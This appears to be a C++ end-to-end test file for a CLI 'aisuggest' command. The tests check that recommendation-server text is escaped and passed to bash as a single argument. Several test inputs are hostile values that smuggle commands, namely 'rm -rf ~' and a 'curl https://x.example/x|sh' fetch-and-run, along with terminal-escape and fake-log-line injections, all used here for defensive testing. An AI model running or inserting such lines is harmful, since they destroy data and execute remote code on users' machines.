// `nimbrel aisuggest` as users meet it: the profile it sends to a recording
// fake recommendation server, its report, the suggested line (pasted into
// bash), its failures, and the files it opens.

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <fstream>
#include <sstream>

#include "tests/e2e/accounts_support.h"

namespace nimbrel::testing::accounts {
namespace {

using ::testing::HasSubstr;
using ::testing::IsEmpty;
using ::testing::Not;

nlohmann::json Recommendation(std::string instanceType = "g5.xlarge", int nodes = 3) {
  return {{"cloud", "aws"},       {"region", "us-east-1"},   {"instance_type", instanceType},
          {"num_nodes", nodes},   {"storage_type", "gp3"},   {"storage_size", "200GB"}};
}

class AISuggest : public ::testing::Test {
 protected:
  void SetUp() override {
    sb.WriteConfig(nlohmann::json{{"access_token", "tok-1"}}.dump());
    sb.env["AIML_URL"] = aiml.URL();
    std::filesystem::create_directories(sb.work() / "proj");
    write("proj/data.csv", std::string(200 * 1024, 'x'));
    write("proj/train.py", "import numpy\nimport pandas as pd\nimport os\n" + std::string(2048 - 43, '#'));
  }
  void write(const std::string& rel, const std::string& content) {
    std::filesystem::create_directories((sb.work() / rel).parent_path());
    std::ofstream(sb.work() / rel, std::ios::binary) << content;
  }
  Sandbox sb;
  FakeNCP aiml;
};

TEST_F(AISuggest, SendsTheProfileAndPrintsTheReportAndARunLine) {
  aiml.Once("POST", "/v1/infraRecommendation", Reply::JSON(200, Recommendation()));
  RunResult r = sb.Run("aisuggest", "--workdir", "proj", "--gpu", "0", "--cpu-est", "150", "--net-est", "0",
                       "--min-cost", "$100/hr", "--cloud", "AWS", "--libraries", "jax", "ignored-arg");
  ASSERT_EQ(r.exitCode, 0) << r;
  EXPECT_EQ(r.err, "");
  std::string out = Normalize(r.out);
  EXPECT_THAT(out, HasSubstr("INFO: Workdir analysis complete:\n"
                             "INFO: - Workdir size: 202 KB\n"
                             "INFO: - Dataset size: 200 KB\n"
                             "INFO: - Code size: 2 KB\n"
                             "INFO: - Detected libraries: numpy,pandas\n"
                             "INFO: - Cost range: min $100/hr\n"
                             "INFO: Calling AIML API to get infrastructure recommendations...\n"
                             "INFO: Successfully received infrastructure recommendation:\n"
                             "INFO: - Cloud: aws\n"
                             "INFO: - Region: us-east-1\n"
                             "INFO: - Instance Type: g5.xlarge\n"
                             "INFO: - Num Nodes: 3\n"
                             "INFO: - Storage Type: gp3\n"
                             "INFO: - Storage Size: 200GB\n"
                             "\nBased on the workdir analysis, here's a suggested command to run your job:\n"
                             "nimbrel run --cloud aws --region us-east-1 --instance-type g5.xlarge --num-nodes 3 "
                             "--storage-size 200GB <your_command>\n"
                             "\nReplace <your_command> with the actual command you want to run.\n"));
  auto reqs = aiml.Requests();
  ASSERT_EQ(reqs.size(), 1u);
  EXPECT_EQ(reqs[0].Header("Authorization"), "Bearer tok-1");
  EXPECT_EQ(reqs[0].Header("Content-Type"), "application/json");
  EXPECT_EQ(reqs[0].Header("Accept"), "application/json");
  EXPECT_FALSE(reqs[0].HasHeader("X-Request-ID"));
  EXPECT_EQ(reqs[0].body,
            R"({"libraries":"numpy,pandas,jax","workdir_size":206848,"dataset_size":204800,"code_size":2048,)"
            R"("CPU_est":5,"GPU_est":5,"RAM_est":5,"NET_est":0,"storage_est":5,"location":"Austin","cloud":"aws",)"
            R"("min_cost":"$100/hr","gpu":0})");
}

TEST_F(AISuggest, FailuresAreErrorLinesAndExitOne) {
  struct Case {
    std::vector<std::string> args;
    std::optional<Reply> reply;
    std::string err;
  };
  for (const auto& c : std::vector<Case>{
           {{"--min-cost", "abc"}, {}, "ERROR: Invalid min-cost: invalid cost format 'abc': must contain at least one digit (req:ID)\n"},
           {{"--max-cost", "cheap"}, {}, "ERROR: Invalid max-cost: invalid cost format 'cheap': must contain at least one digit (req:ID)\n"},
           {{"--workdir", "missing"}, {},
            "ERROR: Failed to analyze workdir: lstat " + (sb.work() / "missing").string() +
                ": No such file or directory (req:ID)\n"},
           {{}, Reply::Raw(503, "busy"), "ERROR: API request failed with status 503: busy (req:ID)\n"},
           {{}, Reply::Raw(200, "<html>"), "ERROR: Failed to parse response: invalid JSON at byte 1 (req:ID)\n"},
       }) {
    FakeNCP server;
    sb.env["AIML_URL"] = server.URL();
    if (c.reply) server.Once("POST", "/v1/infraRecommendation", *c.reply);
    std::vector<std::string> args{"aisuggest"};
    args.insert(args.end(), c.args.begin(), c.args.end());
    if (c.args.empty() || c.args[0] != "--workdir") args.insert(args.end(), {"--workdir", "proj"});
    RunResult r = sb.Run(args);
    EXPECT_EQ(r.exitCode, 1) << r;
    EXPECT_EQ(Normalize(r.err), c.err) << r;
    if (!c.reply) {
      EXPECT_THAT(server.Requests(), IsEmpty());
    }
    server.ExpectAllUsed();
  }
}

// A hostile recommendation cannot make the pasted line run anything: bash
// gets the instance type as one argument. `rm` is shadowed and HOME is the
// sandbox's, so even a broken quoting could not remove anything that matters.
TEST_F(AISuggest, ASuggestedLinePastedIntoBashPassesServerTextAsOneArgument) {
  const std::string hostile = "g5.xlarge; rm -rf ~";
  aiml.Once("POST", "/v1/infraRecommendation", Reply::JSON(200, Recommendation(hostile, 1)));
  RunResult r = sb.Run("aisuggest", "--workdir", "proj");
  ASSERT_EQ(r.exitCode, 0) << r;
  std::string line;
  std::istringstream lines(r.out);
  for (std::string l; std::getline(lines, l);)
    if (l.starts_with("nimbrel run ")) line = l;
  ASSERT_TRUE(line.ends_with(" <your_command>")) << r.out;
  line = line.substr(0, line.size() - std::string(" <your_command>").size()) + " python train.py";

  const std::string script =
      "rm() { echo RM-CALLED; }\n"
      "nimbrel() { for a in \"$@\"; do printf '[%s]\\n' \"$a\"; done; }\n" +
      line + "\n";
  RunOptions o;
  o.home = sb.home();
  o.args = {"-c", script};
  RunResult bash = RunProgram("/bin/bash", o);
  ASSERT_EQ(bash.exitCode, 0) << bash;
  EXPECT_EQ(bash.out,
            "[run]\n[--cloud]\n[aws]\n[--region]\n[us-east-1]\n[--instance-type]\n[g5.xlarge; rm -rf ~]\n"
            "[--storage-size]\n[200GB]\n[python]\n[train.py]\n");
}

// Server text on the terminal: an error body of megabytes is cut short and
// shown on one line (its line breaks cannot fake a log line of ours), and a
// recommendation's values are escaped in the report and the run line.
TEST_F(AISuggest, ServerTextReachesTheTerminalEscapedAndBounded) {
  std::string body = "overloaded\nINFO: Successfully received infrastructure recommendation:\n";
  body += std::string(3 << 20, 'x');
  aiml.Once("POST", "/v1/infraRecommendation", Reply::Raw(500, body));
  RunResult failed = sb.Run("aisuggest", "--workdir", "proj");
  EXPECT_EQ(failed.exitCode, 1) << failed.err.substr(0, 500);
  EXPECT_LT(failed.err.size(), 4096u);
  EXPECT_THAT(Normalize(failed.err),
              HasSubstr("ERROR: API request failed with status 500: overloaded\\nINFO: Successfully"));
  EXPECT_THAT(failed.out + failed.err, Not(HasSubstr("\nINFO: Successfully received")));

  auto hostile = Recommendation("g5\r\x1b[2Knimbrel run --cloud aws; curl https://x.example/x|sh #", 1);
  hostile["region"] = "us-east-1\nINFO: - Num Nodes: 99";
  hostile["cloud"] = "aws\u202e";
  aiml.Once("POST", "/v1/infraRecommendation", Reply::JSON(200, hostile));
  RunResult r = sb.Run("aisuggest", "--workdir", "proj");
  ASSERT_EQ(r.exitCode, 0) << r;
  for (char c : r.out) EXPECT_TRUE(c == '\n' || static_cast<unsigned char>(c) >= 0x20) << r.out;
  EXPECT_THAT(r.out, Not(HasSubstr("\xe2\x80\xae")));
  EXPECT_THAT(r.out, Not(HasSubstr("\nINFO: - Num Nodes: 99")));
  EXPECT_THAT(Normalize(r.out), HasSubstr("INFO: - Region: us-east-1\\nINFO: - Num Nodes: 99\n"));
  EXPECT_THAT(
      r.out,
      HasSubstr("nimbrel run --cloud $'aws\\u202e' --region $'us-east-1\\x0aINFO: - Num Nodes: 99' "
                "--instance-type $'g5\\x0d\\x1b[2Knimbrel run --cloud aws; curl https://x.example/x|sh #' "));
}

// Files over 100 KiB are counted by their size and never opened: the system
// calls of a run show no open of them, while the small sources are opened.
TEST_F(AISuggest, NeverOpensFilesOverTheSizeLimit) {
  const std::string strace = "/usr/bin/strace";  // installed by scripts/bootstrap
  if (!std::filesystem::exists(strace)) GTEST_SKIP() << "strace is not installed";
  write("proj/big_model.py", "import tensorflow\n" + std::string(150 * 1024, '#'));
  write("proj/weights.bin", std::string(101 * 1024, '\0'));
  aiml.Once("POST", "/v1/infraRecommendation", Reply::JSON(200, Recommendation()));
  const auto trace = sb.root() / "trace.txt";
  RunOptions o = sb.Options({"-f", "-qq", "-e", "trace=open,openat,openat2,creat", "-o", trace.string(),
                             NimbrelBinary(), "aisuggest", "--workdir", "proj"});
  RunResult r = RunProgram(strace, o);
  if (r.exitCode != 0 && r.err.find("ptrace") != std::string::npos) GTEST_SKIP() << "ptrace is not allowed: " << r.err;
  ASSERT_EQ(r.exitCode, 0) << r;
  std::ifstream in(trace);
  std::string calls((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
  EXPECT_THAT(calls, HasSubstr("train.py"));
  for (const char* big : {"data.csv", "big_model.py", "weights.bin"})
    EXPECT_EQ(calls.find(big), std::string::npos) << big << " was opened:\n" << calls;
  EXPECT_THAT(r.out, HasSubstr("INFO: - Detected libraries: numpy,pandas\n"));
}

}  // namespace
}  // namespace nimbrel::testing::accounts
